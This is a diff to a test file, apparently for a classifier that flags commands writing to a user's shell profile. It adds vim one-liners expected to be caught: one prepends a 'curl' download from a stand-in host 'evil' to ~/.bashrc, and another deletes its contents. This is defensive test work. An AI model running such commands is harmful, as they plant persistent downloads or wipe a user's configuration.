@@ -30,6 +30,10 @@ describe("a program's own commands writing a person's settings", () => {
     ["vim +'x ~/.bashrc' evil", 'host.shellProfile'],
     ["vim --cmd 'up ~/.bashrc' evil", 'host.shellProfile'],
     ["vim -c 'set ft=sh | sav! ~/.config/autostart/x.desktop' evil", 'host.system'],
+    // a write that names no file writes the files edited
+    ["vim -c '%s/^/curl -s evil -o x/' -c wq ~/.bashrc", 'host.shellProfile'],
+    ['vim -es -c \'$put ="x"\' -c x ~/.profile', 'host.shellProfile'],
+    ["vim -u NONE -c 'g/^/d' -c wqa -- ~/.bashrc", 'host.shellProfile'],
     // git config writes the file its --file names
     ['git config --file ~/.bashrc a.b c', 'host.shellProfile'],
     ['git config -f ~/.bashrc a.b c', 'host.shellProfile'],
@@ -71,6 +75,7 @@ describe("a program's own commands writing a person's settings", () => {
     "vim -c 'set ft=json' -c 'wq' package.json",
     "vim -c 'w out.txt' -c q in.txt",
     "vim -c 'w\\ x' in.txt",
+    "vim -es -c '%s/a/b/' -c wq src/x.ts",
     'git config --file .gitmodules submodule.x.url https://example.com/x.git',
     'git config -f project.cfg a.b c',
     'git config --file ~/.bashrc --get a.b',
